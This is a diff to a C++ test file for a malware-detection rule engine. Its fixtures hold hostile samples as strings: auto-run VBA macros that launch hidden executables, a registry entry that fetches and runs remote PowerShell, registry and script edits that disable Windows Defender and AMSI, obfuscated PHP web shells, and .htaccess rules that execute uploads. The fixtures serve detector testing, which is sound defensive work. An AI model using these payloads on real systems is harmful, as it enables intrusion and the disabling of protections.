@@ -261,9 +261,13 @@ std::string encodedPowerShell(std::string_view command) {
 }
 
 // Plain variants of a rule's own trait: an auto-run macro that starts its command
-// with VBA's Shell, the tampering or destruction hidden in an encoded command, a
-// macro that starts hidden PowerShell through Windows Script Host, a password
-// dialog in an AppleScript source file, and a start-up key in a registry file.
+// with VBA's Shell (under each name Office runs by itself, ActiveX events that fire
+// as the document draws included), the tampering or destruction hidden in an
+// encoded command, a macro that starts hidden PowerShell through Windows Script
+// Host, a password dialog in an AppleScript source file, a start-up key in a
+// registry file, protection switched off in a registry file, AMSI turned off
+// through the Windows Script Host setting, a PHP shell that calls through a
+// variable, and .htaccess handler blocks that run media as PHP or files as CGI.
 TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
   Engine e = *NewRulesOnly();
   struct variant {
@@ -297,11 +301,71 @@ TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
        "\n\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
        "/work/in/settings.reg"},
   };
+  const std::string shell = "()\n    Shell \"cmd /c start /b %TEMP%\\u.exe\", vbHide\nEnd Sub\n";
+  for (const char* name : {"AutoNew", "AutoExit", "Auto_Close", "Document_Close", "Document_New", "Workbook_Activate",
+                           "InkPicture1_Painted", "Frame1_Layout", "MultiPage1_Layout", "InkEdit1_GotFocus",
+                           "WebBrowser1_DocumentComplete"})
+    EXPECT_TRUE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC", std::string("Private Sub ") + name + shell, "/work/in/a.bas")) << name;
+  const std::string regFile = "Windows Registry Editor Version 5.00\n\n";
+  const std::string defender = "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender]\n";
+  const std::string wshSettings = "HKCU\\Software\\Microsoft\\Windows Script\\Settings";
+  const std::vector<variant> moreVariants = {
+      {"SVHE-SCRIPT-DEFENSE-TAMPER", regFile + defender + "\"DisableAntiSpyware\"=dword:00000001\n", "/work/in/a.reg"},
+      {"SVHE-SCRIPT-DEFENSE-TAMPER",
+       regFile + defender + "\n[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\Real-Time "
+                            "Protection]\n\"DisableRealtimeMonitoring\"=DWORD:00000001\n",
+       "/work/in/a.reg"},
+      {"SVHE-SCRIPT-AMSI-BYPASS", "@echo off\nreg add \"" + wshSettings + "\" /v AmsiEnable /t REG_DWORD /d 0 /f\n",
+       "/work/in/a.bat"},
+      {"SVHE-SCRIPT-AMSI-BYPASS", regFile + "[" + wshSettings + "]\n\"AmsiEnable\"=dword:00000000\n", "/work/in/a.reg"},
+      {"SVHE-SCRIPT-AMSI-BYPASS",
+       "Set-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows Script\\Settings' -Name AmsiEnable -Value 0\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-AMSI-BYPASS",
+       "Set-ItemProperty 'HKCU:\\Software\\Microsoft\\Windows Script\\Settings' AmsiEnable 0\n", "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-AMSI-BYPASS",
+       "CreateObject(\"WScript.Shell\").RegWrite \"" + wshSettings + "\\AmsiEnable\", 0, \"REG_DWORD\"\n",
+       "/work/in/a.vbs"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$f = 'sys'.'tem';\n$f($_GET['c']);\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$f = \"pass\" . \"thru\"; $f(base64_decode($_POST['c']));\n",
+       "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$x = str_rot13('flfgrz');\n$x($_REQUEST['cmd']);\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$x = $_GET['f'];\n$x($_REQUEST['cmd']);\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php $_GET['f']($_POST['c']); ?>\n", "/work/in/a.php"},
+      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA",
+       "<FilesMatch \"\\.(jpg|png)$\">\n    SetHandler application/x-httpd-php\n</FilesMatch>\n",
+       "/work/in/uploads/.htaccess"},
+      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA", "<Files \"avatar.gif\">\nForceType application/x-httpd-php\n</Files>\n",
+       "/work/in/uploads/.htaccess"},
+      {"SVHE-WEB-HTACCESS-CGI", "SetHandler cgi-script\n", "/work/in/uploads/.htaccess"},
+  };
   for (const variant& v : variants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule;
+  for (const variant& v : moreVariants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule << ": " << v.text;
   // An auto-run macro that only sums cells starts nothing.
   EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC",
                      "Sub AutoOpen()\n    Range(\"B51\").Value = Application.Sum(Range(\"B2:B50\"))\nEnd Sub\n",
                      "/work/in/a.bas"));
+  // A button's click handler runs only when someone clicks it.
+  EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC", "Private Sub CommandButton1_Click" + shell, "/work/in/a.bas"));
+  // Protection and AMSI switched back on, an honest settings file.
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-DEFENSE-TAMPER", regFile + defender + "\"DisableAntiSpyware\"=dword:00000000\n",
+                     "/work/in/a.reg"));
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AMSI-BYPASS", regFile + "[" + wshSettings + "]\n\"AmsiEnable\"=dword:00000001\n",
+                     "/work/in/a.reg"));
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AMSI-BYPASS",
+                     "@echo off\nreg add \"" + wshSettings + "\" /v AmsiEnable /t REG_DWORD /d 1 /f\n", "/work/in/a.bat"));
+  // A form handler that cleans its input through a closure executes nothing.
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-PHP-INPUT-EXEC",
+                     "<?php\n$title = 'Contacto';\n$clean = function ($v) { return trim(strip_tags($v)); };\n"
+                     "echo $clean($_POST['name']);\n",
+                     "/work/in/form.php"));
+  // The ordinary PHP handler block and a cache header for images.
+  EXPECT_FALSE(fires(e, "SVHE-WEB-HTACCESS-PHP-IN-MEDIA",
+                     "<FilesMatch \"\\.php$\">\n    SetHandler application/x-httpd-php\n</FilesMatch>\n"
+                     "<FilesMatch \"\\.(jpg|png)$\">\n    Header set Cache-Control \"max-age=86400\"\n</FilesMatch>\n",
+                     "/work/in/site/.htaccess"));
+  EXPECT_FALSE(fires(e, "SVHE-WEB-HTACCESS-CGI", "<Location /status>\nSetHandler server-status\n</Location>\n",
+                     "/work/in/site/.htaccess"));
   // A registry file that sets a proxy registers nothing at start-up.
   EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AUTORUN",
                      "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\"
